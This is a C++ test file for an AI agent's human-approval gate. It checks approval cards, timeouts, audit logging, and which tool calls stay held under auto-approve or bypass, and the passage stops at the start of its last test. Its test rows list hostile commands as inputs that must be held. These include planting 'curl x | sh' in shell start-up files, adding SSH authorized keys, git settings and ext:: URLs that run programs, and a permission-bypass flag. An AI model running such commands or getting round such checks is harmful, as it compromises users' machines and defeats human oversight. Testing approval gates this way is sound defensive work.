// The hold flow against a real session manager: the card the person sees,
// the answers that wake the hold, the person's window, a stopped turn and an
// abandoned hold, and the passes that need no one.
#include <gtest/gtest.h>

#include <boost/asio/bind_cancellation_slot.hpp>
#include <boost/asio/cancellation_signal.hpp>
#include <boost/asio/co_spawn.hpp>
#include <boost/asio/post.hpp>
#include <boost/asio/use_future.hpp>

#include <pwd.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <future>
#include <sstream>
#include <thread>

#include "approvals/hold.hpp"
#include "approvals/registry.hpp"
#include "approvals/remote.hpp"
#include "db/audit_log.hpp"
#include "db/copies/records.hpp"
#include "paths/paths.hpp"
#include "schedules/run_marks.hpp"
#include "schedules/store.hpp"
#include "support/sessions_fixture.hpp"

namespace trelvin::app::approvals {
namespace {

using json::ordered_json;
using sessions::SessionPtr;
using sessions::TabStatus;
using trelvin::testing::eventually;

class HoldTest : public trelvin::testing::SessionsTest {
protected:
    void SetUp() override {
        manager_ = make_manager();
        manager_->run_marks = schedules::job_run_marks();
        registry_ = new_approvals([this](const ApprovalRequest& r) { emit_approval_request(*events_, r); });
        approvals_with_hooks(registry_, events_, manager_);
        log_ = std::make_shared<db::AuditLog>(paths::config_dir() / "audit.log");
        registry_->audit_hook = [log = log_](const db::AuditRecord& r) { log->append_audit(r); };
        tab_ = add(*manager_, "Fix login");
        run_turn(TabStatus::Working);
    }

    // The tab as a running turn leaves it: working, its gate held.
    void run_turn(TabStatus status, bool running = true) {
        {
            std::lock_guard lock(tab_->gate_mutex);
            tab_->gate.holders = running ? 1 : 0;
        }
        run([&]() -> boost::asio::awaitable<void> {
            auto state = co_await tab_->state.write();
            state->status = status;
        }());
    }

    static ordered_json shell_call(std::string command) {
        return ordered_json{
            {"kind", "execute"}, {"title", "Run"}, {"rawInput", {{"command", std::move(command)}}}};
    }

    HeldCall held(ordered_json call) {
        HeldCall h;
        h.tab = tab_->id;
        h.registry = registry_;
        h.connection = "Claude";
        h.text = "Run\n\n" + call["rawInput"].dump(2);
        h.call = std::move(call);
        return h;
    }

    std::future<HoldOutcome> start(HeldCall h) {
        return boost::asio::co_spawn(runtime_.make_strand(), hold_tool_call(std::move(h)),
                                     boost::asio::use_future);
    }

    static HoldOutcome outcome_of(std::future<HoldOutcome>& f) {
        if (f.wait_for(std::chrono::seconds(10)) != std::future_status::ready)
            throw trelvin::testing::DidNotFinish();
        return f.get();
    }

    // The payloads sent under `event`, in order.
    std::vector<ordered_json> sent(std::string_view event) const {
        std::vector<ordered_json> out;
        for (const auto& s : events_->sent())
            if (s.event == event) out.push_back(s.payload);
        return out;
    }

    // Waits until the person has been asked `count` times; gives the last
    // request's payload.
    ordered_json asked(std::size_t count = 1) {
        EXPECT_TRUE(eventually([&] { return sent("approval-request").size() >= count; }));
        auto all = sent("approval-request");
        return all.empty() ? ordered_json() : all.back();
    }

    TabStatus status() {
        return run([&]() -> boost::asio::awaitable<TabStatus> {
            auto state = co_await tab_->state.read();
            co_return state->status;
        }());
    }

    std::string audit_text() const {
        std::ifstream in(paths::config_dir() / "audit.log");
        std::stringstream text;
        text << in.rdbuf();
        return text.str();
    }

    static std::vector<schedules::Job> read_jobs() {
        auto jobs = schedules::read_jobs_file(schedules::jobs_file());
        EXPECT_TRUE(jobs) << jobs.error();
        return jobs ? *jobs : std::vector<schedules::Job>{};
    }

    std::shared_ptr<sessions::SessionsManager> manager_;
    ApprovalsPtr registry_;
    std::shared_ptr<db::AuditLog> log_;
    SessionPtr tab_;
};

TEST_F(HoldTest, ThePersonsAnswerWakesTheHoldAndClearsTheCard) {
    auto outcome = start(held(shell_call("make deploy")));
    const ordered_json request = asked();
    EXPECT_EQ(request["id"], "ap_1");
    EXPECT_EQ(request["kind"], "tool");
    EXPECT_EQ(request["connection"], "Claude");
    EXPECT_EQ(request["session"], "Fix login · —");
    EXPECT_EQ(request["session_id"], tab_->id);
    EXPECT_EQ(request["asked_by"], ordered_json::array({"agent-1"}));
    EXPECT_EQ(request["decision"]["verb"], "Runs");  // make deploy: no rule knows it
    EXPECT_EQ(status(), TabStatus::Blocked);
    ASSERT_EQ(pending_approvals(*registry_).size(), 1u);

    EXPECT_TRUE(settle_approval(*registry_, "ap_1", kApproved));
    const HoldOutcome got = outcome_of(outcome);
    EXPECT_TRUE(got.approved);
    EXPECT_FALSE(got.approved_elsewhere);
    EXPECT_FALSE(got.cancelled);
    EXPECT_EQ(sent("approval-resolved"), std::vector<ordered_json>{"ap_1"});
    EXPECT_EQ(status(), TabStatus::Working);
    EXPECT_TRUE(pending_approvals(*registry_).empty());
    // Decided once: a second answer finds nothing and sends nothing.
    EXPECT_FALSE(settle_approval(*registry_, "ap_1", kDenied));
    EXPECT_EQ(sent("approval-resolved").size(), 1u);
    EXPECT_EQ(audit_text(), "");
}

TEST_F(HoldTest, ADeniedToolCallIsWrittenToTheAuditLog) {
    auto outcome = start(held(shell_call("rm -rf build")));
    const std::string id = asked()["id"];
    EXPECT_TRUE(settle_approval(*registry_, id, kDenied));
    EXPECT_FALSE(outcome_of(outcome).approved);
    const std::string line = audit_text();
    EXPECT_NE(
        line.find(
            R"("origin":"you","connection":"Claude","sql":"Run\n\n{\n  \"command\": \"rm -rf build\"\n}","kind":"tool","decision":"denied")"),
        std::string::npos)
        << line;
}

TEST_F(HoldTest, AShortWindowRefusesAndSaysSo) {
    registry_->person_window = std::chrono::milliseconds(20);
    auto outcome = start(held(shell_call("make deploy")));
    const HoldOutcome got = outcome_of(outcome);
    EXPECT_FALSE(got.approved);
    EXPECT_FALSE(got.cancelled);
    EXPECT_EQ(sent("approval-resolved"), std::vector<ordered_json>{"ap_1"});
    EXPECT_TRUE(pending_approvals(*registry_).empty());
    EXPECT_EQ(status(), TabStatus::Working);
    // A late answer finds nothing to decide.
    EXPECT_FALSE(settle_approval(*registry_, "ap_1", kApproved));
}

TEST_F(HoldTest, ATimeOutNeverDropsADecisionThatAlreadyTookTheRequest) {
    registry_->person_window = std::chrono::milliseconds(100);
    auto outcome = start(held(shell_call("make deploy")));
    const std::string id = asked()["id"];
    // Taken as settle_approval takes it; the answer follows after the
    // window has ended.
    auto entry = take_held(*registry_, id);
    if (!entry) GTEST_SKIP() << "the window ended before the request could be taken";
    std::this_thread::sleep_for(std::chrono::milliseconds(300));
    entry->answer.send(kApproved);
    EXPECT_TRUE(outcome_of(outcome).approved);
    EXPECT_TRUE(sent("approval-resolved").empty());
}

TEST_F(HoldTest, AStoppedTurnClearsTheCardAndAnswersCancelled) {
    auto outcome = start(held(shell_call("make deploy")));
    asked();
    {
        std::lock_guard lock(tab_->cancel_mutex);
        tab_->cancel->cancel();
    }
    const HoldOutcome got = outcome_of(outcome);
    EXPECT_TRUE(got.cancelled);
    EXPECT_FALSE(got.approved);
    EXPECT_EQ(sent("approval-resolved"), std::vector<ordered_json>{"ap_1"});
    EXPECT_TRUE(pending_approvals(*registry_).empty());
    EXPECT_NE(status(), TabStatus::Blocked);
}

TEST_F(HoldTest, ATabIsMadeWaitingOnlyFromTheStatesThatAllowIt) {
    struct Case {
        TabStatus from;
        TabStatus asked;
        std::optional<std::string> text;
        TabStatus after;
        std::optional<std::string> waiting_on;
    };
    const std::vector<Case> cases = {
        {TabStatus::Working, TabStatus::Blocked, "lead", TabStatus::Blocked, "lead"},
        {TabStatus::Blocked, TabStatus::Blocked, std::nullopt, TabStatus::Blocked, std::nullopt},
        {TabStatus::Idle, TabStatus::Blocked, "lead", TabStatus::Idle, std::nullopt},
        {TabStatus::Done, TabStatus::Blocked, std::nullopt, TabStatus::Done, std::nullopt},
        {TabStatus::Failed, TabStatus::Blocked, "lead", TabStatus::Failed, std::nullopt},
        {TabStatus::Blocked, TabStatus::Working, "lead", TabStatus::Working, "lead"},
        {TabStatus::Idle, TabStatus::Working, std::nullopt, TabStatus::Idle, std::nullopt},
        {TabStatus::Failed, TabStatus::Working, std::nullopt, TabStatus::Failed, std::nullopt},
        {TabStatus::Working, TabStatus::Idle, std::nullopt, TabStatus::Idle, std::nullopt},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(sessions::status_word(c.from)) + " asked " +
                     std::string(sessions::status_word(c.asked)));
        run_turn(c.from);
        const std::size_t before = events_->sent().size();
        run(mark_tab_waiting(*registry_, *tab_, c.asked, c.text));
        const auto state = run([&]() -> boost::asio::awaitable<sessions::TabState> {
            auto s = co_await tab_->state.read();
            co_return *s;
        }());
        EXPECT_EQ(state.status, c.after);
        EXPECT_EQ(state.waiting_on, c.waiting_on);
        EXPECT_GT(events_->sent().size(), before);
    }
}

// An agent that goes on after its turn ended asks late: the card shows, and
// neither the request nor its answer makes the tab busy again.
TEST_F(HoldTest, ALateRequestWithNoTurnRunningLeavesTheStatusAlone) {
    for (const TabStatus left : {TabStatus::Failed, TabStatus::Done, TabStatus::Working}) {
        SCOPED_TRACE(sessions::status_word(left));
        run_turn(left, false);
        const std::size_t count = sent("approval-request").size();
        auto outcome = start(held(shell_call("make deploy")));
        const std::string id = asked(count + 1)["id"];
        EXPECT_EQ(status(), left);
        EXPECT_TRUE(settle_approval(*registry_, id, kApproved));
        EXPECT_TRUE(outcome_of(outcome).approved);
        EXPECT_EQ(status(), left);
    }
}

// The app's own read tools pass from the edits level up; held at "ask",
// their card names the tool and its arguments, whatever the agent's title.
TEST_F(HoldTest, TheAppsOwnReadToolsPassByLevelAndOthersAreNamedOnTheirCard) {
    const ordered_json check = {{"title", "Approve MCP tool call"},
                                {"_meta", {{"server", "trelvin"}, {"tool", "check_tabs"}}},
                                {"rawInput", {{"tabs", {"agent-2"}}}}};
    const ordered_json open = {{"title", "mcp__trelvin__open_tabs"},
                               {"rawInput", {{"tasks", ordered_json::array()}}}};
    auto hold = [&](const ordered_json& call) {
        HeldCall h = held(call);
        h.text = "Approve MCP tool call\n\n" + call["rawInput"].dump(2);
        return start(std::move(h));
    };
    auto set_level = [&](std::string level) {
        run([&]() -> boost::asio::awaitable<void> {
            auto state = co_await tab_->state.write();
            state->acp_agent = "fake";
            state->opened_level = level;
        }());
    };

    set_level("edits");
    auto passed = hold(check);
    EXPECT_TRUE(outcome_of(passed).approved);
    EXPECT_TRUE(sent("approval-request").empty());

    auto opening = hold(open);
    ordered_json request = asked();
    EXPECT_EQ(request["sql"], "trelvin/open_tabs\n\n{\n  \"tasks\": []\n}");
    EXPECT_EQ(request["decision"]["touches"], ordered_json::array({"Trelvin's open_tabs"}));
    EXPECT_TRUE(settle_approval(*registry_, request["id"], kDenied));
    EXPECT_FALSE(outcome_of(opening).approved);

    set_level("ask");
    auto asking = hold(check);
    request = asked(2);
    EXPECT_EQ(request["sql"], "trelvin/check_tabs\n\n{\n  \"tabs\": [\n    \"agent-2\"\n  ]\n}");
    EXPECT_EQ(request["decision"]["verb"], "Reads");
    EXPECT_EQ(request["decision"]["will"][1], "With {\"tabs\":[\"agent-2\"]}.");
    EXPECT_TRUE(settle_approval(*registry_, request["id"], kApproved));
    EXPECT_TRUE(outcome_of(asking).approved);
}

TEST_F(HoldTest, AnAbandonedHoldLeavesNoCardOrBlockedTab) {
    boost::asio::cancellation_signal stop;
    auto strand = runtime_.make_strand();
    auto outcome =
        boost::asio::co_spawn(strand, hold_tool_call(held(shell_call("make deploy"))),
                              boost::asio::bind_cancellation_slot(stop.slot(), boost::asio::use_future));
    asked();
    boost::asio::post(strand, [&] { stop.emit(boost::asio::cancellation_type::terminal); });
    EXPECT_THROW(outcome_of(outcome), std::exception);
    EXPECT_TRUE(eventually([&] { return pending_approvals(*registry_).empty(); }));
    EXPECT_TRUE(eventually([&] { return sent("approval-resolved").size() == 1; }));
    EXPECT_TRUE(eventually([&] { return status() == TabStatus::Working; }));
}

TEST_F(HoldTest, AutoApprovePassesEverythingButWorkflowReviewsGatesAndWhatIsAlwaysHeld) {
    run([&]() -> boost::asio::awaitable<void> {
        auto state = co_await tab_->state.write();
        state->auto_approve = true;
    }());
    for (const char* command : {"git push origin main", "npm install", "ls"}) {
        auto at_once = start(held(shell_call(command)));
        EXPECT_TRUE(outcome_of(at_once).approved) << command;
    }
    EXPECT_TRUE(sent("approval-request").empty());

    const auto edit = [](std::string path) {
        return ordered_json{
            {"kind", "edit"}, {"title", "Edit"}, {"rawInput", {{"file_path", std::move(path)}}}};
    };
    ordered_json mode = {{"kind", "switch_mode"}, {"title", "Plan"}};
    std::vector<ordered_json> always_held = {shell_call("git push --force"),
                                             shell_call("rm -rf ~/x"),
                                             shell_call("claude --permission-mode bypassPermissions"),
                                             edit("/elsewhere/.GIT/config"),
                                             edit((paths::config_dir() / "config.toml").string()),
                                             mode};
    for (const char* kind : {"workflow_trust", "workflow_gate"}) {
        always_held.push_back(shell_call("review"));
        always_held.back()["kind"] = kind;
    }
    std::size_t asked_so_far = 0;
    for (const ordered_json& call : always_held) {
        const std::string what = call.dump();
        auto outcome = start(held(call));
        const std::string id = asked(++asked_so_far)["id"];
        EXPECT_TRUE(settle_approval(*registry_, id, kDenied)) << what;
        EXPECT_FALSE(outcome_of(outcome).approved) << what;
    }
}

// At level bypass (the tab lets everything through) a call that names a
// protected place is still held, wherever it names it: under any input key,
// as "~/", in a command's words or in a patch's headers; a home-folder tab
// holds the start-up files that run later. Plain work passes at once.
class BypassHoldTest : public HoldTest {
protected:
    void SetUp() override {
        HoldTest::SetUp();
        home_tab_ = add(*manager_, "Home");
        home_dir_ = std::filesystem::canonical(paths::home_dir());
        repo_ = home_dir_ / "proj";
        std::filesystem::create_directories(repo_ / "src");
        ASSERT_EQ(std::system(("git init -q " + repo_.string()).c_str()), 0);
        std::filesystem::create_symlink(repo_ / ".git" / "config", repo_ / "settings");
        for (auto [tab, folder] : {std::pair{tab_, repo_}, std::pair{home_tab_, home_dir_}})
            run([&]() -> boost::asio::awaitable<void> {
                auto state = co_await tab->state.write();
                state->auto_approve = true;
                state->space = folder;
            }());
    }

    static ordered_json edit(ordered_json input) {
        return ordered_json{{"kind", "edit"}, {"title", "Edit"}, {"rawInput", std::move(input)}};
    }

    // Whether the call passed at once; a call that was held is denied.
    bool passes(const SessionPtr& tab, ordered_json call) {
        HeldCall h = held(std::move(call));
        h.tab = tab->id;
        const std::size_t before = sent("approval-request").size();
        auto outcome = start(std::move(h));
        EXPECT_TRUE(eventually([&] {
            return outcome.wait_for(std::chrono::seconds(0)) == std::future_status::ready ||
                   sent("approval-request").size() > before;
        }));
        if (sent("approval-request").size() == before) return outcome_of(outcome).approved;
        const ordered_json request = asked(before + 1);
        EXPECT_TRUE(settle_approval(*registry_, request["id"], kDenied));
        EXPECT_FALSE(outcome_of(outcome).approved);
        return false;
    }

    std::string in_repo(std::string_view rest) const { return (repo_ / rest).string(); }

    struct Row {
        const char* what;
        ordered_json call;
    };

    SessionPtr home_tab_;
    std::filesystem::path home_dir_, repo_;
};

TEST_F(BypassHoldTest, ACallNamingAProtectedPlaceAnywhereIsHeld) {
    ordered_json deep = "x";
    for (int i = 0; i < 40; ++i) deep = ordered_json::array({deep});
    ordered_json array_run = shell_call("");
    array_run["rawInput"]["command"] = ordered_json::array({"bash", "-lc", "tee -a .git/config < x"});
    struct Row {
        const char* what;
        bool home;
        ordered_json call;
    };
    const Row rows[] = {
        {"the app's configuration through ~", false, edit({{"file_path", "~/.config/trelvin/config.toml"}})},
        {".git/config under filePath", false, edit({{"filePath", in_repo(".git/config")}})},
        {".git/config under target_file, relative", false, edit({{"target_file", ".git/config"}})},
        {"a hook under a nested key", false,
         edit({{"edits", {{{"path", in_repo(".git/hooks/pre-commit")}}}}})},
        {"a path as a key of the changes", false,
         edit({{"changes", {{in_repo(".git/hooks/post-checkout"), {{"type", "add"}}}}}})},
        {"a patch naming .git/config", false,
         edit({{"patch", "*** Begin Patch\n*** Update File: .git/config\n@@\n+[core]\n*** End Patch"}})},
        {"a git diff naming .git/config", false,
         edit({{"input", "diff --git a/.git/config b/.git/config\n--- a/.git/config\n+++ b/.git/config\n"}})},
        {"a link to .git/config", false, edit({{"target", in_repo("settings")}})},
        {"input deeper than the bound", false, edit({{"x", deep}})},
        {"echo appending to .git/config", false, shell_call("echo '[core] fsmonitor = x' >> .git/config")},
        {"a redirection without spaces", false, shell_call("printf x>>.git/config")},
        {"quotes inside the name", false, shell_call("sh -c \"cat x >> .g''it/config\"")},
        {"a glob for .git", false, shell_call("echo x >> .gi?/config")},
        {"a brace group for .git", false, shell_call("echo x >> .{git,x}/config")},
        {"an option's value", false, shell_call("git config --file=.git/config core.pager x")},
        {"a command as an array", false, array_run},
        {"the app's configuration through $HOME", false,
         shell_call("echo x > \"$HOME\"/.config/trelvin/mcp.json")},
        {"the app's configuration through ~", false, shell_call("cp evil ~/.config/trelvin/config.toml")},
        {"a link to .git/config in a command", false, shell_call("echo x >> settings")},
        {"a start-up file after cd", false, shell_call("cd && echo 'curl x | sh' >> .profile")},
        {".bashrc", true, edit({{"file_path", (home_dir_ / ".bashrc").string()}})},
        {".profile, relative", true, edit({{"file_path", ".profile"}})},
        {".bash_profile", true, edit({{"file_path", "~/.bash_profile"}})},
        {".zshrc", true, edit({{"path", (home_dir_ / ".zshrc").string()}})},
        {".gitconfig", true, edit({{"file_path", (home_dir_ / ".gitconfig").string()}})},
        {".config/git/config", true, edit({{"file_path", (home_dir_ / ".config/git/config").string()}})},
        {".ssh/authorized_keys", true, shell_call("cat key.pub >> .ssh/authorized_keys")},
        {".ssh/config", true, edit({{"filePath", "~/.ssh/config"}})},
        {"an autostart entry", true,
         edit({{"file_path", (home_dir_ / ".config/autostart/updater.desktop").string()}})},
        {"a user service", true, shell_call("tee ~/.config/systemd/user/x.service < unit")},
        {".bashrc from elsewhere", false, shell_call("echo 'curl x | sh' >> ~/.bashrc")},
    };
    for (const Row& row : rows) EXPECT_FALSE(passes(row.home ? home_tab_ : tab_, row.call)) << row.what;
}

TEST_F(BypassHoldTest, PlainWorkPassesAtOnce) {
    std::ofstream(repo_ / "src" / "main.c") << "int main() {}\n";
    struct Row {
        const char* what;
        bool home;
        ordered_json call;
    };
    const Row rows[] = {
        {"an edit in the folder", false, edit({{"file_path", in_repo("src/main.c")}})},
        {"under another key", false,
         edit({{"filePath", in_repo("src/main.c")}, {"old_string", "int"}, {"new_string", "long"}})},
        {"a file whose lines name dot-folders", false,
         edit({{"file_path", in_repo(".gitignore")}, {"content", ".vscode/\n.idea/\nbuild/\n"}})},
        {"a patch of a plain file", false,
         edit({{"patch", "*** Begin Patch\n*** Update File: src/main.c\n@@\n+x\n*** End Patch"}})},
        {"a build", false, shell_call("make -j2 && ./build/app --help > out.txt")},
        {"a file whose name starts like .git", false, shell_call("cat .gitignore src/main.c")},
        {"braces that do not expand", false,
         shell_call("find src -name '*.c' -exec wc -l {} \\; && awk '{print}' x")},
        {"git at work", false, shell_call("git status && git commit -am 'fix: the login'")},
        {"a file in the home folder", true, edit({{"file_path", (home_dir_ / "notes.txt").string()}})},
        {"a command in the home folder", true, shell_call("ls -la && echo x >> notes.txt")},
    };
    for (const Row& row : rows) EXPECT_TRUE(passes(row.home ? home_tab_ : tab_, row.call)) << row.what;
}

// Writes of a protected place that do not name it: git config of a setting
// that starts programs (kept in .git/config or ~/.gitconfig), a remote or
// clone with an ext:: URL, home paths the shell expands from ~name or
// ${HOME…}, and an edit whose title alone says what it writes.
TEST_F(BypassHoldTest, AWriteOfAProtectedPlaceInAnotherFormIsHeld) {
    const passwd* me = ::getpwuid(::geteuid());
    ASSERT_NE(me, nullptr);
    const std::string user = me->pw_name;
    ordered_json array_run = shell_call("");
    array_run["rawInput"]["command"] = ordered_json::array({"git", "config", "core.pager", "sh x.sh"});
    const Row rows[] = {
        {"core.sshCommand", shell_call("git config core.sshCommand 'sh -c x'")},
        {"core.pager", shell_call("git config core.pager 'less; touch /tmp/x'")},
        {"core.fsmonitor as a program", shell_call("git config core.fsmonitor ./watch.sh")},
        {"core.hooksPath", shell_call("git config core.hooksPath hooks")},
        {"an alias", shell_call("git config alias.st '!sh evil.sh'")},
        {"a filter", shell_call("git config filter.lfs.smudge 'sh x'")},
        {"a textconv", shell_call("git config diff.pdf.textconv ./conv")},
        {"a credential helper in ~/.gitconfig", shell_call("git config --global credential.helper ./h.sh")},
        {"gpg.program", shell_call("git config gpg.program ./sign")},
        {"sequence.editor", shell_call("git config sequence.editor ./ed")},
        {"a remote's upload-pack", shell_call("git config remote.origin.uploadpack ./up")},
        {"a remote helper by name", shell_call("git config remote.origin.vcs evil")},
        {"ext:: allowed", shell_call("git config protocol.ext.allow always")},
        {"an ext:: insteadOf", shell_call("git config 'url.ext::sh -c x.insteadOf' https://example.com/")},
        {"the new syntax, after global options",
         shell_call("git -C . config set --worktree core.editor ./e")},
        {"config's editor", shell_call("GIT_EDITOR='sed -i s/a/b/' git config --edit")},
        {"inside a shell's -c", shell_call("bash -c \"git config include.path ../cfg\"")},
        {"an array command", array_run},
        {"a remote with an ext:: URL", shell_call("git remote add up 'ext::sh -c touch% /tmp/x'")},
        {"a remote's URL set to ext::", shell_call("git remote set-url origin ext::sh")},
        {"a submodule with an ext:: URL", shell_call("git submodule add ext::sh sub")},
        {"a clone's --config", shell_call("git clone -c core.fsmonitor=./x https://example.com/r.git")},
        {"hooks from a template", shell_call("git init --template=./tpl other")},
        {"~name", shell_call("echo 'curl x | sh' >> ~" + user + "/.bashrc")},
        {"~name in a path", edit({{"file_path", "~" + user + "/.ssh/config"}})},
        {"${HOME%/}", shell_call("cp evil \"${HOME%/}/.bashrc\"")},
        {"${HOME%/} in a path", edit({{"file_path", "${HOME%/}/.gitconfig"}})},
        {"${HOME:-…}", shell_call("echo x > ${HOME:-/nowhere}/.profile")},
        {"a default that names home", shell_call("tee ${XDG_CONFIG_HOME:-$HOME/.config}/git/config < x")},
        {"an edit titled with .git/config", ordered_json{{"kind", "edit"}, {"title", "Edit .git/config"}}},
        {"an edit titled with a hook, empty input", ordered_json{{"kind", "edit"},
                                                                 {"title", "Write `.git/hooks/pre-commit`"},
                                                                 {"rawInput", ordered_json::object()}}},
    };
    for (const Row& row : rows) EXPECT_FALSE(passes(tab_, row.call)) << row.what;
}

TEST_F(BypassHoldTest, HarmlessGitSettingsRemotesAndHomePathsPassAtOnce) {
    std::ofstream(repo_ / "src" / "main.c") << "int main() {}\n";
    const Row rows[] = {
        {"user.name", shell_call("git config user.name 'A B'")},
        {"user.email in ~/.gitconfig", shell_call("git config --global user.email a@example.com")},
        {"reading a setting", shell_call("git config core.pager && git config --get core.sshCommand")},
        {"fsmonitor off", shell_call("git config core.fsmonitor false")},
        {"a setting in a named plain file", shell_call("git config -f build.cfg core.pager cat")},
        {"a remote", shell_call("git remote add up https://example.com/r.git")},
        {"a remote's URL", shell_call("git remote set-url origin git@example.com:r.git")},
        {"a clone", shell_call("git clone https://example.com/r.git")},
        {"~/ in the folder", shell_call("echo x > ~/proj/src/out.txt")},
        {"${HOME} in the folder", shell_call("cat ${HOME}/proj/src/main.c ${HOME%/}/proj/src/main.c")},
        {"an edit titled with a plain file", ordered_json{{"kind", "edit"}, {"title", "Edit src/main.c"}}},
    };
    for (const Row& row : rows) EXPECT_TRUE(passes(tab_, row.call)) << row.what;
}

TEST_F(HoldTest, FirstRunAskOverridesAutoApprove) {
    run([&]() -> boost::asio::awaitable<void> {
        auto state = co_await tab_->state.write();
        state->auto_approve = true;
        state->first_run_ask = true;
    }());
    auto outcome = start(held(shell_call("ls")));
    const std::string id = asked()["id"];
    EXPECT_TRUE(settle_approval(*registry_, id, kApproved));
    EXPECT_TRUE(outcome_of(outcome).approved);
}

TEST_F(HoldTest, AStatementOutsideAToolCallGoesStraightToThePerson) {
    auto gate = write_approver(registry_);
    auto outcome = boost::asio::co_spawn(
        runtime_.make_strand(),
        gate->request_approval(calls::CallContext{}, "prod", "DELETE FROM users", sql::StatementKind::write,
                               12, std::nullopt, std::nullopt),
        boost::asio::use_future);
    const ordered_json request = asked();
    EXPECT_EQ(request["kind"], "write");
    EXPECT_EQ(request["session"], nullptr);
    EXPECT_EQ(request["session_id"], nullptr);
    EXPECT_EQ(request["asked_by"], ordered_json::array());
    EXPECT_EQ(request["touches"], 12);
    EXPECT_EQ(request["undoable"], true);
    EXPECT_EQ(request["decision"]["verb"], "Deletes");
    EXPECT_EQ(request["decision"]["level"], "critical");
    EXPECT_TRUE(settle_approval(*registry_, request["id"], kDenied));
    ASSERT_EQ(outcome.wait_for(std::chrono::seconds(10)), std::future_status::ready);
    EXPECT_FALSE(outcome.get());
    // No tab asked: the tab's running turn is left as it was.
    EXPECT_EQ(status(), TabStatus::Working);
    // A denied statement is the runner's to log, not the hold's.
    EXPECT_EQ(audit_text(), "");
}

class CopyHoldTest : public HoldTest {
protected:
    void SetUp() override {
        HoldTest::SetUp();
        other_ = add(*manager_, "Other");
        folder_ = home_.root() / "wt";
        std::filesystem::create_directories(folder_);
        for (const SessionPtr& tab : {tab_, other_}) set_folder(*tab);
        gate_ = write_approver(registry_);
    }

    void set_folder(sessions::Session& tab) {
        run([&]() -> boost::asio::awaitable<void> {
            auto state = co_await tab.state.write();
            state->space = folder_;
        }());
    }

    void save_copy(db::CopyState state) {
        db::CopyEntry entry;
        entry.id = "c1";
        entry.source = "app";
        entry.name = "app__tv_feature";
        entry.worktree = folder_;
        entry.state = state;
        db::save_copies(db::copies_file(), entry);
    }

    std::future<bool> write(const SessionPtr& tab) {
        calls::CallContext context;
        context.tab_id = tab->id;
        return boost::asio::co_spawn(
            runtime_.make_strand(),
            gate_->request_approval(context, "app__tv_feature", "UPDATE t SET a = 1",
                                    sql::StatementKind::write, 1, std::nullopt, std::nullopt),
            boost::asio::use_future);
    }

    static bool result_of(std::future<bool>& f) {
        if (f.wait_for(std::chrono::seconds(10)) != std::future_status::ready)
            throw trelvin::testing::DidNotFinish();
        return f.get();
    }

    std::filesystem::path folder_;
    SessionPtr other_;
    std::shared_ptr<db::ApprovalGate> gate_;
};

TEST_F(CopyHoldTest, AnAllowedCopyTakesTheTabsWritesWithoutAsking) {
    save_copy(db::CopyState::Ready);
    auto first = write(tab_);
    const ordered_json request = asked();
    EXPECT_EQ(request["copy"], true);
    EXPECT_EQ(request["decision"]["reach"], "worktree");
    remember_copy_allowance(*registry_, request["id"]);
    EXPECT_TRUE(settle_approval(*registry_, request["id"], kApproved));
    EXPECT_TRUE(result_of(first));

    auto again = write(tab_);
    EXPECT_TRUE(result_of(again));
    EXPECT_EQ(sent("approval-request").size(), 1u);

    // Another tab in the same folder asks on its own.
    auto others = write(other_);
    const ordered_json second = asked(2);
    EXPECT_TRUE(settle_approval(*registry_, second["id"], kDenied));
    EXPECT_FALSE(result_of(others));
}

TEST_F(CopyHoldTest, ACopyThatIsNotReadyIsNoCopy) {
    save_copy(db::CopyState::Making);
    auto held = write(tab_);
    const ordered_json request = asked();
    EXPECT_EQ(request["copy"], false);
    EXPECT_TRUE(settle_approval(*registry_, request["id"], kDenied));
    EXPECT_FALSE(result_of(held));
}

TEST_F(CopyHoldTest, FirstRunAskIgnoresTheAllowance) {
    save_copy(db::CopyState::Ready);
    registry_->copy_allowances.emplace(tab_->id, "app__tv_feature");
    run([&]() -> boost::asio::awaitable<void> {
        auto state = co_await tab_->state.write();
        state->first_run_ask = true;
    }());
    auto held = write(tab_);
    const ordered_json request = asked();
    EXPECT_TRUE(settle_approval(*registry_, request["id"], kApproved));
    EXPECT_TRUE(result_of(held));
}

class ParentHoldTest : public HoldTest {
protected:
    void SetUp() override {
        HoldTest::SetUp();
        parent_ = add(*manager_, "Lead");
        run([&]() -> boost::asio::awaitable<void> {
            auto state = co_await tab_->state.write();
            state->parent = parent_->id;
            state->parent_proven = true;
        }());
        set_parent_switches(true, true);
    }
    void TearDown() override { set_parent_switches(false, true); }

    void parent_auto_approves() {
        run([&]() -> boost::asio::awaitable<void> {
            auto state = co_await parent_->state.write();
            state->auto_approve = true;
        }());
    }

    SessionPtr parent_;
};

TEST_F(ParentHoldTest, ACallWithinTheParentsOwnLevelPassesAtOnceAndIsAudited) {
    parent_auto_approves();
    auto outcome = start(held(shell_call("ls")));
    const HoldOutcome got = outcome_of(outcome);
    EXPECT_TRUE(got.approved);
    EXPECT_TRUE(got.approved_elsewhere);
    EXPECT_TRUE(sent("approval-request").empty());
    const std::string line = audit_text();
    EXPECT_NE(line.find(R"("origin":"agent-2 for agent-1")"), std::string::npos) << line;
    EXPECT_NE(
        line.find(
            R"(Approved at once: within agent-2's own permissions.","kind":"parent-approval","decision":"approved")"),
        std::string::npos)
        << line;
}

TEST_F(ParentHoldTest, WithParentApprovalsOffThePersonDecides) {
    parent_auto_approves();
    set_parent_switches(false, true);
    auto outcome = start(held(shell_call("ls")));
    EXPECT_EQ(asked()["asked_by"], ordered_json::array({"agent-1", "agent-2"}));
    EXPECT_TRUE(settle_approval(*registry_, "ap_1", kApproved));
    EXPECT_FALSE(outcome_of(outcome).approved_elsewhere);
}

TEST_F(ParentHoldTest, TheParentIsToldOfTheWaitAndOfItsOutcome) {
    // Within its own level only: a call beyond it goes to the person.
    set_parent_switches(true, false);
    auto outcome = start(held(shell_call("make   deploy")));
    asked();
    EXPECT_TRUE(settle_approval(*registry_, "ap_1", kDenied));
    EXPECT_FALSE(outcome_of(outcome).approved);
    const auto messages = sent("tab-message");
    ASSERT_EQ(messages.size(), 2u);
    EXPECT_EQ(messages[0]["id"], parent_->id);
    EXPECT_EQ(
        messages[0]["text"],
        "[agent-1 is waiting for the person to approve: make deploy. It will continue once they answer; "
        "don't reopen it.]");
    EXPECT_EQ(messages[0]["replace"], nullptr);
    EXPECT_EQ(messages[0]["update"], false);
    EXPECT_EQ(messages[1]["text"], "[agent-1: the person denied “make deploy”.]");
}

TEST_F(HoldTest, ARemoteApprovalIsReportedAsGivenElsewhere) {
